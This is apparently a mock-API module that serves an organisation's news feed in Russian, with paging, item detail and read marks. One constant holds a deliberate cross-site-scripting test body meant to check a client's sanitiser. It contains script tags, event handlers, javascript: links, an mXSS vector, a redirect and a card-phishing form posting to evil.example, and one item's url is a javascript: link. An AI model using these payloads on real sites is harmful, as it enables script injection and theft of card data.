/*
 * Serves an organisation's news as a paged list of short items, as one full item, and as a target
 * for read marks. The demo items are generated with ages counted back from the time of building,
 * then two of them are altered for special cases. All three routes go through newsOf to the same
 * stored objects, so a mark made by the POST shows in both the list and the detail. readPage,
 * readIds and isFakeAnswer form a small input kit which the announcements module uses too: a
 * reader returns either its value or a ready error answer, and the caller must tell them apart
 * before going on.
 */
import { errorList, type FakeModule } from "../fake_api.ts";
import { section } from "../sections.ts";
import type { FakeResponse, RouteRequest } from "../types.ts";
import { authorized } from "./auth.ts";

/** A file attached to a news item; its bytes are a document of the organisation (organization_documents). */
export interface FakeNewsDocument {
  /**
   * Has to match a key in the organisation's files in organization_documents, or the download
   * answers 404.
   */
  id: number;
  title: string;
  fileName: string;
  extension: string;
}

export interface FakeNews {
  id: number;
  createdAt: string;
  title: string;
  body: string;
  /**
   * Can be a link, an empty string or null; the generated items contain all three.
   */
  url: string | null;
  readed: boolean;
  documents: FakeNewsDocument[];
}

export interface OrganizationNewsSection {
  /** News by organisation id, newest first. */
  news: Record<string, FakeNews[]>;
}

/**
 * The page size when a request names no take. The 37 generated items then split into pages of 15,
 * 15 and 7.
 */
export const NEWS_PAGE_SIZE = 15;

/**
 * A body that tries everything a sanitiser must stop: scripts, event handlers, script links, SVG, frames,
 * forms, style sheets and meta refreshes. On screen only its harmless text may remain.
 */
export const HOSTILE_NEWS_BODY = [
  "<p>Уважаемые жители! Никогда не сообщайте коды из СМС посторонним.</p>",
  "<script>window.__pwned = 'script'</script>",
  `<img src="x" onerror="window.__pwned='img'" alt="">`,
  `<p onclick="window.__pwned='click'">Будьте внимательны к звонкам «из банка».</p>`,
  `<a href="javascript:window.__pwned='link'">Подробнее</a>`,
  `<a href="JaVaScRiPt:window.__pwned='link2'">Ещё</a>`,
  `<svg onload="window.__pwned='svg'"><script>window.__pwned='svg-script'</script></svg>`,
  `<iframe src="javascript:window.__pwned='iframe'"></iframe>`,
  `<iframe srcdoc="<script>parent.__pwned='srcdoc'</script>"></iframe>`,
  `<form action="https://evil.example/steal"><input name="card" placeholder="Номер карты"><button>Отправить</button></form>`,
  "<style>body { display: none }</style>",
  `<meta http-equiv="refresh" content="0;url=https://evil.example">`,
  `<object data="javascript:window.__pwned='object'"></object>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned='mxss'"></style></mglyph></table></mtext></math>`,
].join("\n");

const HOUR_MS = 3_600_000;
const DAY_MS = 24 * HOUR_MS;

const ago = (ms: number) => new Date(Date.now() - ms).toISOString();

const TITLES = [
  "Плановое отключение горячей воды",
  "Итоги общего собрания собственников",
  "График уборки придомовой территории",
  "Поверка счётчиков: что нужно знать",
  "Замена лифтового оборудования в подъезде № 2",
  "Новые реквизиты для оплаты",
  "Подготовка дома к отопительному сезону",
  "Осмотр газового оборудования",
  "Благоустройство детской площадки",
  "Правила вывоза крупногабаритного мусора",
  "Ремонт кровли: сроки работ",
  "Дезинсекция подвальных помещений",
  "Изменение графика работы диспетчерской",
  "Установка видеонаблюдения во дворе",
  "Сбор показаний за текущий месяц",
  "Промывка системы отопления",
  "Субботник во дворе",
  "Новый тариф на вывоз ТКО",
  "Проверка вентиляционных каналов",
  "Покраска подъездов",
];

function body(i: number): string {
  const kinds = [
    `<p>Уважаемые жители! С <b>10:00</b> до <b>18:00</b> будут проводиться работы. Приносим извинения за неудобства.</p>`,
    `<h3>Что сделано</h3><ul><li>Заменены стояки в подъезде № 1</li><li>Отремонтированы входные группы</li><li>Установлены новые почтовые ящики</li></ul><p>Подробности — на сайте <a href="https://солмира.онлайн/news">солмира.онлайн</a>.</p>`,
    `<p>График работ:</p><table><tr><th>День</th><th>Работы</th></tr><tr><td>Понедельник</td><td>Подъезды 1–2</td></tr><tr><td>Среда</td><td>Подъезды 3–4</td></tr></table>`,
    `<p>Просим обеспечить доступ в квартиры. По вопросам обращайтесь в диспетчерскую по телефону <i>8 (495) 123-45-00</i>.</p><ol><li>Подготовьте паспорт счётчика</li><li>Освободите доступ к трубам</li></ol>`,
  ];
  // Four kinds in rotation: plain paragraph, list with a link, table, numbered steps. Items 0 to 3
  // therefore show each kind of markup once, apart from item 2, whose body is replaced later.
  return kinds[i % kinds.length]!;
}

/**
 * Ids run from 3000 down to 2964, and the four newest items start unread.
 */
function managedNews(): FakeNews[] {
  const list: FakeNews[] = [];
  for (let i = 0; i < 37; i++) {
    const id = 3000 - i;
    // The ages must grow with i to keep the list newest first: 2 hours, 23 hours, then 2 days 5
    // hours for item 2, 3 days 5 hours for item 3. The first two fall within the last 24 hours.
    const age = i === 0 ? 2 * HOUR_MS : i === 1 ? 23 * HOUR_MS : i * DAY_MS + 5 * HOUR_MS;
    // There are 20 titles, so item 20 reuses the first one with a suffix that tells the two apart.
    list.push({
      id,
      createdAt: ago(age),
      title: `${TITLES[i % TITLES.length]}${i >= TITLES.length ? " (повтор)" : ""}`,
      body: body(i),
      url: i % 3 === 0 ? "https://example.ru/news" : i % 3 === 1 ? "" : null,
      readed: i >= 4,
      documents: [],
    });
  }
  // The newest item carries the organisation's files.
  list[0]!.documents = [
    { id: 701, title: "График отключений", fileName: "grafik_otklyuchenij", extension: ".pdf" },
    { id: 702, title: "Схема проведения работ", fileName: "shema", extension: ".png" },
  ];
  // Replaces the third item with the hostile sample but keeps its id 2998, its date and its unread
  // state, so it stays in its place in the list. The url is a script link as well, because a
  // client has to refuse that separately from the body.
  list[2] = {
    ...list[2]!,
    title: "Осторожно: мошенники",
    body: HOSTILE_NEWS_BODY,
    url: "javascript:alert(1)",
  };
  return list;
}

function demoNews(): OrganizationNewsSection {
  return {
    news: {
      "org-uk-prof": managedNews(),
      "org-energo": [
        {
          id: 4101,
          createdAt: ago(3 * DAY_MS),
          title: "Передача показаний через приложение",
          body: "<p>Передавайте показания электроэнергии с 15 по 25 число каждого месяца.</p>",
          url: "https://example.ru/energo",
          readed: true,
          documents: [],
        },
        {
          id: 4100,
          createdAt: ago(40 * DAY_MS),
          title: "Изменение тарифов с 1 июля",
          body: "<p>Тарифы на электроэнергию изменятся с <b>1 июля</b>.</p>",
          url: null,
          readed: true,
          documents: [],
        },
      ],
    },
  };
}

export const organizationNewsData = section<OrganizationNewsSection>("organizationNews", demoNews);

/** skip and take as the list endpoints read them: whole numbers, take at most 100. */
export function readPage(req: RouteRequest): { skip: number; take: number } | FakeResponse {
  // Number reads an empty string as 0, so an empty skip passes as 0 while an empty take fails the
  // minimum of 1. Text such as "abc" becomes NaN and is refused by the whole-number test.
  const skip = Number(req.query.get("skip") ?? "0");
  const take = Number(req.query.get("take") ?? String(NEWS_PAGE_SIZE));
  // skip has no upper limit: a value past the end of the list is valid and gives an empty page.
  if (!Number.isInteger(skip) || skip < 0 || !Number.isInteger(take) || take < 1 || take > 100) {
    return errorList("ValidationError", "Неверные параметры страницы");
  }
  return { skip, take };
}

/** The ids of a mark request's body under `key`: a list of whole numbers. */
export function readIds(req: RouteRequest, key: string): number[] | FakeResponse {
  // A body that is no object gives null and an absent key gives undefined; neither is an array, so
  // both get the same validation answer.
  const raw =
    typeof req.body === "object" && req.body !== null ? (req.body as Record<string, unknown>)[key] : null;
  // Nothing is converted: "5" and 1.5 are refused, and one bad id rejects the whole list. An empty
  // array passes, and marking it changes nothing.
  if (!Array.isArray(raw) || !raw.every((id) => Number.isInteger(id))) {
    return errorList("ValidationError", `Поле ${key} должно быть списком чисел`);
  }
  return raw as number[];
}

/** Whether a reader above gave an error answer instead of its value. */
export const isFakeAnswer = (v: unknown): v is FakeResponse =>
  typeof v === "object" && v !== null && "status" in v && !Array.isArray(v);

/**
 * Leaves out body, url and documents, so a client has to ask for the single item to get them.
 */
const listItem = ({ id, createdAt, title, readed }: FakeNews) => ({ id, createdAt, title, readed });

export const organizationNewsModule: FakeModule = {
  name: "organizationNews",
  sections: [organizationNewsData],
  register(api) {
    // Returns the stored array itself when there is one, which is what lets the mark route change
    // items in place. An unknown organisation reads as having no news.
    const newsOf = (orgId: string | undefined) =>
      orgId === undefined ? [] : (api.data(organizationNewsData).news[orgId] ?? []);

    api.on(
      "GET",
      "/v3/Organizations/:orgId/news",
      authorized(async (req) => {
        const page = readPage(req);
        // The test looks for a status key on something that is not an array. A page holds only
        // skip and take, and an id list is an array, so neither is mistaken for an error. A new
        // reader's value must not carry a status key.
        if (isFakeAnswer(page)) return page;
        const list = newsOf(req.params.orgId).slice(page.skip, page.skip + page.take);
        return { status: 200, body: list.map(listItem) };
      }),
    );

    api.on(
      "GET",
      "/v3/Organizations/:orgId/news/:newsId",
      authorized(async (req) => {
        // Compared as text, since the path parameter is text: "3000" matches id 3000 but "03000"
        // does not.
        const item = newsOf(req.params.orgId).find((n) => String(n.id) === req.params.newsId);
        return item ? { status: 200, body: item } : errorList("NotFound", "Новость не найдена", 404);
      }),
    );

    api.on(
      "POST",
      "/v3/Organizations/:orgId/news/markAsRead",
      authorized(async (req) => {
        const ids = readIds(req, "newsIds");
        if (isFakeAnswer(ids)) return ids;
        // Ids that match nothing are ignored and repeated marks change nothing, so the answer is
        // 200 in each case. No route here sets an item back to unread.
        for (const item of newsOf(req.params.orgId)) if (ids.includes(item.id)) item.readed = true;
        return { status: 200 };
      }),
    );
  },
};
